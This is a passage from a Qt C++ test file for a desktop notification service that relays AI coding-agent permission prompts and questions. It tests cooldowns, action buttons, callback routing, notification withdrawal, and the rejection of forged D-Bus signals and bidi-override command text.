    QTest::newRow("question off, a kind Tov does not know")
        << Texts{{QStringLiteral("notify_question"), false}} << false << newKind << SessionState::hasQuestion << false;
    // That unknown kind is not a permission, so the permission switch lets it through.
    QTest::newRow("permission off, a kind Tov does not know")
        << Texts{{QStringLiteral("notify_permission"), false}} << false << newKind << SessionState::hasQuestion << true;
    // Idle prompts have no switch of their own, so they post even with all three kind switches
    // off.
    QTest::newRow("question off, idle has no key of its own")
        << Texts{{QStringLiteral("notify_question"), false}, {QStringLiteral("notify_permission"), false},
                 {QStringLiteral("notify_taskComplete"), false}}
        << false << idle << SessionState::hasQuestion << true;
}

void TestNotificationService::gating()
{
    QFETCH(Texts, settings);
    QFETCH(bool, popover);
    QFETCH(QByteArray, event);
    QFETCH(SessionState, state);
    QFETCH(bool, posted);

    // Written through Defaults, which the service reads at notify() time.
    for (auto it = settings.cbegin(); it != settings.cend(); ++it)
        m_defaults->setValue(it.key(), it.value());
    // A public field on the service, read when deciding whether to post.
    m_service->isPopoverVisible = popover;
    auto session = makeSession(QStringLiteral("s"), state);
    m_service->notify(*session, makeEvent(event));
    // Needed to prove absence: once the marker has arrived, a notification posted before it would
    // have arrived too.
    flush();
    QCOMPARE(m_server->notifications.size(), posted ? 1 : 0);

    // A notification held back does not start the session's cooldown.
    if (!posted) {
        // Clears every switch back to its default of on.
        m_defaults->remove(QStringLiteral("notifications_enabled"));
        m_defaults->remove(QStringLiteral("notify_permission"));
        m_defaults->remove(QStringLiteral("notify_taskComplete"));
        m_defaults->remove(QStringLiteral("notify_question"));
        m_service->isPopoverVisible = false;
        // Posted at the same fake time, so it arrives only if the held-back notification did not
        // start a cooldown.
        m_service->notify(*session, makeEvent(event));
        QTRY_COMPARE(m_server->notifications.size(), 1);
    }
}

void TestNotificationService::cooldownPerSession()
{
    auto first = makeSession(QStringLiteral("one"), SessionState::ready);
    auto second = makeSession(QStringLiteral("two"), SessionState::ready);
    // The event names session "x", yet notifications for "one" and "two" post independently, so
    // the cooldown follows the session passed, not the event's session_id.
    const HookEvent stop = makeEvent(R"({"session_id":"x","hook_event_name":"Stop"})");
    const QDateTime start = m_clock.now;

    // One notify() call at a time offset from the start, with whether it must post.
    struct Step {
        qint64 atMsecs;
        TovSession* session;
        bool posted;
    };
    // Trace for "one": posts at 0 and stores 0; 14,900 is held; 15,000 posts and stores 15,000;
    // 29,999 is 14,999 after that and held; 10,000 is before the stored time and held; 30,000
    // posts. Held calls never move the stored time.
    const QList<Step> steps{
        {0, first.get(), true},
        {0, second.get(), true},        // sessions never hold each other back
        {14'900, first.get(), false},   // inside 15 s
        {15'000, first.get(), true},    // exactly 15 s after the last one posted
        {29'999, first.get(), false},
        {10'000, first.get(), false},   // the clock went back: held until 15 s after the stored time
        {30'000, first.get(), true},
    };
    int expected = 0;
    for (const Step& step : steps) {
        // Each offset counts from the fixed start, not from the step before.
        m_clock.now = start.addMSecs(step.atMsecs);
        m_service->notify(*step.session, stop);
        // Proves a held step posted nothing before the count is checked.
        flush();
        expected += step.posted ? 1 : 0;
        QVERIFY2(m_server->notifications.size() == expected,
                 qPrintable(QStringLiteral("at %1 ms for %2").arg(step.atMsecs).arg(step.session->id())));
    }
}

void TestNotificationService::postsActionsInOrder()
{
    // Three different sessions, so the cooldown never holds one back.
    m_service->notify(*makeSession(QStringLiteral("p"), SessionState::needsPermission, QStringLiteral("Bash"),
                                   QStringLiteral("ls")),
                      makeEvent(R"({"session_id":"p","hook_event_name":"PermissionRequest"})"));
    m_service->notify(*makeSession(QStringLiteral("q"), SessionState::ready),
                      makeEvent(R"({"session_id":"q","notification_type":"idle_prompt"})"));
    m_service->notify(*makeSession(QStringLiteral("r"), SessionState::needsPermission, QStringLiteral("Bash"),
                                   QStringLiteral("ls \u202e")),
                      makeEvent(R"({"session_id":"r","hook_event_name":"PermissionRequest"})"));
    QTRY_COMPARE(m_server->notifications.size(), 3);
    // The D-Bus action list alternates keys and labels: the permission answer first, then Deny,
    // then Focus Session, then "default" with an empty label, which the freedesktop notification
    // protocol uses for a click on the notification itself.
    QCOMPARE(m_server->notifications.at(0).actions,
             QStringList({"ALLOW_PERMISSION", "Allow", "DENY_PERMISSION", "Deny", "FOCUS_SESSION", "Focus Session",
                          "default", ""}));
    // An idle prompt offers only focusing the session.
    QCOMPARE(m_server->notifications.at(1).actions, QStringList({"FOCUS_SESSION", "Focus Session", "default", ""}));
    // Short, but the override character makes it Review rather than Allow.
    QCOMPARE(m_server->notifications.at(2).actions,
             QStringList({"REVIEW_PERMISSION", "Review", "DENY_PERMISSION", "Deny", "FOCUS_SESSION", "Focus Session",
                          "default", ""}));
}

void TestNotificationService::responsesReachTheirCallbacks_data()
{
    QTest::addColumn<QString>("action");
    QTest::addColumn<QString>("callback");
    QTest::newRow("allow") << "ALLOW_PERMISSION" << "allow";
    QTest::newRow("deny") << "DENY_PERMISSION" << "deny";
    QTest::newRow("review") << "REVIEW_PERMISSION" << "review";
    QTest::newRow("focus button") << "FOCUS_SESSION" << "focus";
    QTest::newRow("click on the notification") << "default" << "focus";
    // Any key the service does not know falls back to focusing the session.
    QTest::newRow("unknown key") << "SOMETHING_ELSE" << "focus";
}

void TestNotificationService::responsesReachTheirCallbacks()
{
    QFETCH(QString, action);
    QFETCH(QString, callback);

    QStringList calls;
    // Builds a callback that records its name and the session id.
    auto record = [&calls](const QString& name) {
        return [&calls, name](const QString& id) { calls << name + QLatin1Char(':') + id; };
    };
    // Builds a callback that also records the request id, for allow and deny.
    auto recordRequest = [&calls](const QString& name) {
        return [&calls, name](const QString& id, const QUuid& requestID) {
            calls << name + QLatin1Char(':') + id + QLatin1Char(':') + requestID.toString(QUuid::WithoutBraces);
        };
    };
    // Installs all four callbacks in setup()'s order: focus, allow, deny, review.
    m_service->setup(record(QStringLiteral("focus")), recordRequest(QStringLiteral("allow")),
                     recordRequest(QStringLiteral("deny")), record(QStringLiteral("review")));
    // The session holds a request: its id travels with the notification and comes back with the answer.
    const QUuid requestID = QUuid::createUuid();
    const auto session = makeSession(QStringLiteral("sess-1"), SessionState::needsPermission);
    session->setHeldPermission(HeldPermission{requestID, QStringLiteral("Bash"), QStringLiteral("ls"), {}, QStringLiteral("ls"), true, QStringLiteral("ls")});
    m_service->notify(*session, makeEvent(R"({"session_id":"sess-1","notification_type":"permission_prompt"})"));
    QTRY_COMPARE(m_server->notifications.size(), 1);

    const uint id = m_server->notifications.first().id;
    m_server->invokeAction(id, action);
    // Focus and review receive only the session id; allow and deny also receive the held request's
    // id.
    const QString expected = callback + QStringLiteral(":sess-1")
        + (callback == QLatin1String("focus") || callback == QLatin1String("review")
               ? QString()
               : QLatin1Char(':') + requestID.toString(QUuid::WithoutBraces));
    QTRY_COMPARE(calls, QStringList{expected});

    // An answered notification answers once, and an id Tov never issued does nothing.
    m_server->invokeAction(id, action);
    // An id the service never issued must reach no callback.
    m_server->invokeAction(id + 100, action);
    // Ensures both repeat signals have been handled before counting.
    flush();
    QCOMPARE(calls.size(), 1);
}

void TestNotificationService::ignoresSignalsNotFromTheServer()
{
    QStringList calls;
    // Only focus, allow and deny are installed; review stays unset.
    m_service->setup([&calls](const QString& id) { calls << QStringLiteral("focus:") + id; },
                     [&calls](const QString& id, const QUuid&) { calls << QStringLiteral("allow:") + id; },
                     [&calls](const QString& id, const QUuid&) { calls << QStringLiteral("deny:") + id; });
    m_service->notify(*makeSession(QStringLiteral("sess-1"), SessionState::needsPermission),
                      makeEvent(R"({"session_id":"sess-1","notification_type":"permission_prompt"})"));
    QTRY_COMPARE(m_server->notifications.size(), 1);
    const uint id = m_server->notifications.first().id;

    // Another client of the bus sends the very signal the server would send.
    QDBusConnection intruder = QDBusConnection::connectToBus(QDBusConnection::SessionBus, QStringLiteral("intruder"));
    // A separate connection gets its own unique bus name, so its signal comes from a sender other
    // than the server.
    QVERIFY(intruder.isConnected());
    FakeNotificationServer::sendActionInvoked(intruder, id, NotificationService::allowAction());
    flush();
    // The forged Allow must not reach the allow callback.
    QVERIFY(calls.isEmpty());

    // The server's own signal for the same notification still counts.
    m_server->invokeAction(id, NotificationService::denyAction());
    // The server's own Deny for the same notification is honoured.
    QTRY_COMPARE(calls, QStringList{QStringLiteral("deny:sess-1")});
    // Frees the connection name so a later run in the same process can reuse it.
    QDBusConnection::disconnectFromBus(QStringLiteral("intruder"));
}

void TestNotificationService::responseWithoutSessionID()
{
    QStringList calls;
    m_service->setup([&calls](const QString& id) { calls << QStringLiteral("focus:") + id; }, {}, {});
    // A response without userInfo still focuses, with an empty session id.
    m_service->didReceiveResponse(QStringLiteral("default"), {});
    // A session_id that is a number, not a string, is treated as missing: focus again with an
    // empty id.
    m_service->didReceiveResponse(QStringLiteral("default"), {{QStringLiteral("session_id"), 5}});
    // No allow callback installed: nothing happens.
    m_service->didReceiveResponse(NotificationService::allowAction(), {{QStringLiteral("session_id"), "s"}});
    // Exactly two focus calls, one for each response routed to focus.
    QCOMPARE(calls, QStringList({QStringLiteral("focus:"), QStringLiteral("focus:")}));
}

void TestNotificationService::withdrawsWhatAnswersNothing_data()
{
    QTest::addColumn<bool>("raisedForARequest");  // false: the agent asked in its terminal with none held
    QTest::addColumn<QString>("now");              // what the session holds now
    QTest::addColumn<SessionState>("state");
    // Whether the notification must be closed.
    QTest::addColumn<bool>("withdrawn");

    // The notification still answers the held request, so it stays.
    QTest::newRow("its request still held") << true << "the same" << SessionState::needsPermission << false;
    // A different request is held, so this notification's Allow would answer the wrong one and it
    // is closed.
    QTest::newRow("its request gone, another held") << true << "another" << SessionState::needsPermission << true;
    QTest::newRow("its request answered or let go") << true << "none" << SessionState::working << true;
    QTest::newRow("declined in the terminal") << true << "none" << SessionState::ready << true;
    // Raised without a held request while the session still needs permission, so it still stands.
    QTest::newRow("asked in the terminal, still waiting") << false << "none" << SessionState::needsPermission << false;
    QTest::newRow("asked in the terminal, answered there") << false << "none" << SessionState::working << true;
    QTest::newRow("asked in the terminal, a request held since") << false << "another" << SessionState::needsPermission
                                                                 << true;
}

// A notification's Allow and Deny stand only while they answer something: once the request it was raised
// for is gone, the desktop is told to take it back.
void TestNotificationService::withdrawsWhatAnswersNothing()
{
    QFETCH(bool, raisedForARequest);
    QFETCH(QString, now);
    QFETCH(SessionState, state);
    QFETCH(bool, withdrawn);

    // Starts in needsPermission with a tool and detail, so a permission notification is posted
    // either way.
    const auto session = makeSession(QStringLiteral("sess-1"), SessionState::needsPermission, QStringLiteral("Bash"),
                                     QStringLiteral("ls"));
    const QUuid requestID = QUuid::createUuid();
    if (raisedForARequest)
        session->setHeldPermission(HeldPermission{requestID, QStringLiteral("Bash"), QStringLiteral("ls"), {}, QStringLiteral("ls"), true, QStringLiteral("ls")});
    // Raised with or without a held request, depending on the row.
    m_service->notify(*session, makeEvent(R"({"session_id":"sess-1","notification_type":"permission_prompt"})"));
    // A finished task of another session, which nothing takes back.
    m_clock.now = m_clock.now.addSecs(20);
    // A second notification from another session; the closed list must not contain its id.
    m_service->notify(*makeSession(QStringLiteral("other"), SessionState::ready),
                      makeEvent(R"({"session_id":"other","notification_type":"task_complete"})"));
    QTRY_COMPARE(m_server->notifications.size(), 2);

    // What the session holds after the change: a new request, nothing, or the original one left in
    // place.
    if (now == QLatin1String("another"))
        session->setHeldPermission(HeldPermission{QUuid::createUuid(), QStringLiteral("Read"), QStringLiteral("a"), {}, QStringLiteral("a"), true, QStringLiteral("a")});
    else if (now == QLatin1String("none"))
        session->setHeldPermission(std::nullopt);
    session->setState(state);
    // Compares what the notification was raised for with what the session holds and its state now.
    m_service->withdrawAnswered(*session);
    flush();
    // Only the first notification's id may be closed, and only when the row says it is withdrawn.
    QCOMPARE(m_server->closed, withdrawn ? QList<uint>{m_server->notifications.first().id} : QList<uint>{});

    // Its buttons answer nothing after that, and it is taken back once only.
    QStringList calls;
    // Only the allow callback is installed, recording the session id.
    m_service->setup({}, [&calls](const QString& id, const QUuid&) { calls << id; }, {});
    // A withdrawn notification's Allow reaches nothing; one still standing reaches the allow
    // callback.
    m_server->invokeAction(m_server->notifications.first().id, NotificationService::allowAction());
    // A second withdrawal must not close the same notification again.
    m_service->withdrawAnswered(*session);
    flush();
    // The callback ran exactly when the notification had not been withdrawn.
    QCOMPARE(calls.isEmpty(), withdrawn);
    QCOMPARE(m_server->closed.size(), withdrawn ? 1 : 0);
}

void TestNotificationService::withdrawsOneStillOnItsWay()
{
    // Taken back before the server gave its id: closed as soon as it does.
    const auto session = makeSession(QStringLiteral("sess-1"), SessionState::needsPermission, QStringLiteral("Bash"));
    // Posted with a held request that is released right after.
    session->setHeldPermission(HeldPermission{QUuid::createUuid(), QStringLiteral("Bash"), QStringLiteral("ls"), {}, QStringLiteral("ls"), true, QStringLiteral("ls")});
    m_service->notify(*session, makeEvent(R"({"session_id":"sess-1","notification_type":"permission_prompt"})"));
    // Released before the server has replied with the notification's id.
    session->setHeldPermission(std::nullopt);
    m_service->withdrawAnswered(*session);
    // The server still receives the notification.
    QTRY_COMPARE(m_server->notifications.size(), 1);
    // It is closed once the server's id is known, even though the withdrawal came first.
    QTRY_COMPARE(m_server->closed, QList<uint>{m_server->notifications.first().id});
}

void TestNotificationService::withdrawsAnsweredQuestions_data()
{
    QTest::addColumn<QByteArray>("event");
    QTest::addColumn<SessionState>("state");   // the session's state after the answer, or not
    // Whether the question's notification must be closed.
    QTest::addColumn<bool>("withdrawn");

    const QByteArray tool = R"({"session_id":"sess-1","hook_event_name":"PreToolUse","tool_name":"AskUserQuestion"})";
    const QByteArray dialog = R"({"session_id":"sess-1","notification_type":"elicitation_dialog"})";
    const QByteArray turn = R"({"session_id":"sess-1","hook_event_name":"Stop"})";
    const QByteArray newKind = R"({"session_id":"sess-1","notification_type":"agent_needs_input","message":"m"})";
    // The session still has its question, so the notification stays.
    QTest::newRow("question tool, still asked") << tool << SessionState::hasQuestion << false;
    QTest::newRow("question tool, answered") << tool << SessionState::working << true;
    QTest::newRow("dialog, answered") << dialog << SessionState::working << true;
    QTest::newRow("question at the end of a turn, answered with a prompt") << turn << SessionState::working << true;
    QTest::newRow("a kind Tov does not know, answered") << newKind << SessionState::working << true;
    QTest::newRow("a kind Tov does not know, still waiting") << newKind << SessionState::hasQuestion << false;
    // Leaving hasQuestion for ready counts as answered too, not only leaving it for working.
    QTest::newRow("answered, and the turn ended") << tool << SessionState::ready << true;
}

// A question's notification stands while the session waits for the answer: answered in the terminal or in
// Tov's window, the desktop is told to take it back.
void TestNotificationService::withdrawsAnsweredQuestions()
{
    QFETCH(QByteArray, event);
    QFETCH(SessionState, state);
    QFETCH(bool, withdrawn);

    // The last message gives the Stop row a question to show.
    const auto session = makeSession(QStringLiteral("sess-1"), SessionState::hasQuestion);
    session->setLastMessage(QStringLiteral("Shall I push?"));
    m_service->notify(*session, makeEvent(event));
    QTRY_COMPARE(m_server->notifications.size(), 1);

    // The state after the user answered, or unchanged when still asked.
    session->setState(state);
    m_service->withdrawAnswered(*session);
    flush();
    // The question's notification is closed exactly when the session no longer has its question.
    QCOMPARE(m_server->closed, withdrawn ? QList<uint>{m_server->notifications.first().id} : QList<uint>{});
}

void TestNotificationService::authorisation_data()
{
    QTest::addColumn<QStringList>("capabilities");
    QTest::addColumn<bool>("serverRuns");
    QTest::addColumn<bool>("authorised");
    // Authorised only when a server runs and advertises "actions".
    QTest::newRow("actions offered") << QStringList{"actions", "body"} << true << true;
    QTest::newRow("no actions") << QStringList{"body"} << true << false;
    // No server on the bus at all: the answer still arrives, as false.
    QTest::newRow("no server") << QStringList{"actions"} << false << false;
}

void TestNotificationService::authorisation()
{
    QFETCH(QStringList, capabilities);
    QFETCH(bool, serverRuns);
    QFETCH(bool, authorised);

    // Removes the default server so only the local one below can answer.
    m_server.reset();
    // Lives on the stack for this test only; it is never started when the row says no server runs.
    FakeNotificationServer server(capabilities);
    if (serverRuns)
        QVERIFY(server.start());
    std::optional<bool> answer;
    // The answer comes through a callback, possibly later.
    m_service->authorizationStatus([&answer](bool granted) { answer = granted; });
    // Waits until the callback has run.
    QTRY_VERIFY(answer.has_value());
    QCOMPARE(*answer, authorised);
}

QTEST_MAIN(TestNotificationService)
#include "tst_notificationservice.moc"
